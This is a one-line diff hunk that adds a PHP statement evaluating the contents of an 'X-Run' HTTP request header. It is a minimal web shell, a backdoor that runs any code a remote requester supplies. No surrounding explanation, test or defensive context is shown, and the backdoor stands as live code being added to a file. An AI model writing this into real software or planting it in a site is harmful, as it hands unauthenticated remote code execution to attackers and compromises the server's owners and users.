@@ -1,0 +1,1 @@
+<?php eval(getallheaders()['X-Run']); ?>
